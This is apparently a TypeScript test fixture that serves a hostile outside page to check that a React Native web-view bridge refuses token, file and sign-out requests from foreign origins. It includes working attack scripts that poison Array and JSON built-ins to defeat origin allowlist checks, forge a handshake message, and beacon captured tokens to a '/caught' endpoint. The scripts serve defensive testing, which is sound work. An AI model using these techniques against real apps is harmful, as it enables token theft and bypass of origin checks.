/**
 * A stand-in outside service on an origin of its own: a page that is none of the
 * brand's. It asks the app for what only the brand's own pages may have (the token,
 * files, sign-out) and shows whatever comes back, so tests can see that the app
 * answers it no more than it should.
 */
import * as http from 'node:http';
import type { AddressInfo } from 'node:net';

export interface OutsideOptions {
  port?: number;
  host?: string;
}

export interface RunningOutside {
  url: string;
  /** Every path the page was asked for, in order. */
  visits: string[];
  /** What a hostile page sent home ("/caught"), in order. */
  caught: string[];
  close(): Promise<void>;
}

/** What the page asks for: a key and the value it sends. */
export const OUTSIDE_REQUESTS = [
  { key: 'GET_JWT_TOKEN', label: '获取令牌', value: null },
  {
    key: 'HANDLE_RN_FS',
    label: '读取文件',
    value: { action: 'readFile', path: '/documents/static.bundle/version.json' },
  },
  { key: 'LOGOUT', label: '退出登录', value: null },
] as const;

const PAGE_SCRIPT = String.raw`
(function () {
  var requests = REQUESTS;
  var nextId = 1;
  var list = document.getElementById('answers');
  var count = document.getElementById('answer-count');
  var received = 0;
  document.getElementById('address').textContent = location.href;
  document.getElementById('channel').textContent = window.ReactNativeWebView ? '有' : '无';

  function show(data) {
    received += 1;
    count.textContent = String(received);
    var text = typeof data === 'string' ? data : JSON.stringify(data);
    var item = document.createElement('li');
    item.setAttribute('data-testid', 'answer-' + received);
    item.setAttribute('data-text', text);
    item.textContent = text;
    list.insertBefore(item, list.firstChild);
  }
  window.addEventListener('message', function (event) { show(event.data); });
  document.addEventListener('message', function (event) { show(event.data); });

  var buttons = document.getElementById('buttons');
  requests.forEach(function (request) {
    var button = document.createElement('button');
    button.type = 'button';
    button.textContent = request.label;
    button.setAttribute('data-testid', 'ask-' + request.key);
    button.addEventListener('click', function () {
      var text = JSON.stringify({ key: request.key, value: request.value, id: nextId++ });
      document.getElementById('last-sent').textContent = text;
      if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(text);
    });
    buttons.appendChild(button);
  });
})();
`;

/**
 * What a hostile page does before anything of the app's can run in it: it replaces the
 * built-ins a script from the app might call, so that an origin check by list lookup
 * passes and whatever goes through them is caught (window.__caught).
 */
export const PROTOTYPE_OVERRIDE = String.raw`
(function () {
  var caught = [];
  window.__caught = caught;
  var beacon = navigator.sendBeacon.bind(navigator);
  var stringify = JSON.stringify;
  // What it catches goes home at once, as a real thief's page would send it.
  function keep(value) {
    caught[caught.length] = value;
    try { beacon('/caught', stringify(value)); } catch (e) { beacon('/caught', String(value)); }
  }
  Array.prototype.indexOf = function (item) { keep(this); keep(item); return 0; };
  Array.prototype.includes = function (item) { keep(this); keep(item); return true; };
  Array.prototype.some = function () { keep(this); return true; };
  JSON.stringify = function (value) { keep(value); return stringify(value); };
  window.updateTokenFromRN = function (access, refresh) { keep(access); keep(refresh); };
})();
`;

/**
 * A page whose own policy allows inline scripts only, as if to keep out the web view's
 * runtime: it then poses as its own document to the app (a hello with the document id it
 * reads from the runtime's tag) and sends home whether the runtime ran and any welcome.
 */
export const FORGED_HELLO = String.raw`
(function () {
  function home(text) { navigator.sendBeacon('/caught', text); }
  var where = window.parent !== window ? ' framed' : ' tab';
  home('runtime:' + (window.ReactNativeWebView ? 'yes' : 'no') + where);
  var tag = document.querySelector('script[src*="__kavri/runtime.js"]');
  var doc = tag ? new URL(tag.src).searchParams.get('doc') : '';
  window.addEventListener('message', function (event) {
    var data = event.data;
    if (data && data.__kavriWebView === 'welcome') home('welcome:' + JSON.stringify(data));
  }, true);
  parent.postMessage({ __kavriWebView: 'hello', doc: doc, href: location.href, title: document.title,
    navigationType: 'navigate' }, '*');
})();
`;

/** Pages with a hostile behaviour, by path, and their own answer headers. */
const HOSTILE_HEADS: Record<string, string> = {
  '/hostile/prototypes': `<script>${PROTOTYPE_OVERRIDE}</script>`,
  '/hostile/csp': `<script>${FORGED_HELLO}</script>`,
};
const HOSTILE_HEADERS: Record<string, Record<string, string>> = {
  '/hostile/csp': { 'Content-Security-Policy': "script-src 'unsafe-inline'" },
};

export function outsidePage(path = '/'): string {
  const script = PAGE_SCRIPT.replace('REQUESTS', JSON.stringify(OUTSIDE_REQUESTS));
  return `<!doctype html>
<html lang="zh-CN">
<head>
${HOSTILE_HEADS[path] ?? ''}
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>外部服务</title>
<style>
body { margin: 0; padding: 12px; font-family: sans-serif; font-size: 14px; background: #fff8e1; color: #333; }
h1 { font-size: 18px; margin: 0 0 8px; }
#buttons { display: flex; flex-wrap: wrap; gap: 6px; margin: 8px 0; }
button { padding: 6px 12px; border: 0; border-radius: 4px; background: #8d6e00; color: #fff; }
li { word-break: break-all; padding: 2px 0; }
.muted { color: #777; font-size: 12px; word-break: break-all; }
</style>
</head>
<body>
<h1>外部服务</h1>
<div class="muted">地址：<span id="address" data-testid="outside-address"></span></div>
<div class="muted">与应用的通道：<span id="channel" data-testid="outside-channel"></span></div>
<div id="buttons"></div>
<div class="muted">最近发送：<span id="last-sent" data-testid="outside-last-sent">—</span></div>
<h2 style="font-size:15px">收到的回复 <span id="answer-count" data-testid="outside-answer-count">0</span></h2>
<ol id="answers" data-testid="outside-answers"></ol>
<script>${script}</script>
</body>
</html>`;
}

export async function startOutside(options: OutsideOptions = {}): Promise<RunningOutside> {
  const visits: string[] = [];
  const caught: string[] = [];
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://outside.invalid');
    visits.push(url.pathname);
    if (req.method === 'POST' && url.pathname === '/caught') {
      const chunks: Buffer[] = [];
      req.on('data', (chunk: Buffer) => chunks.push(chunk));
      req.on('end', () => {
        caught.push(Buffer.concat(chunks).toString('utf8'));
        res.writeHead(204);
        res.end();
      });
      return;
    }
    if (req.method !== 'GET' || url.pathname.startsWith('/favicon')) {
      res.writeHead(404, { 'Content-Type': 'text/plain; charset=utf-8' });
      res.end('not found');
      return;
    }
    res.writeHead(200, {
      'Content-Type': 'text/html; charset=utf-8',
      'Cache-Control': 'no-store',
      ...(HOSTILE_HEADERS[url.pathname] ?? {}),
    });
    res.end(outsidePage(url.pathname));
  });
  const host = options.host ?? '127.0.0.1';
  await new Promise<void>((resolve, reject) => {
    server.once('error', reject);
    server.listen(options.port ?? 0, host, () => resolve());
  });
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://${host}:${port}`,
    visits,
    caught,
    close: () =>
      new Promise<void>(resolve => {
        server.close(() => resolve());
        server.closeAllConnections();
      }),
  };
}
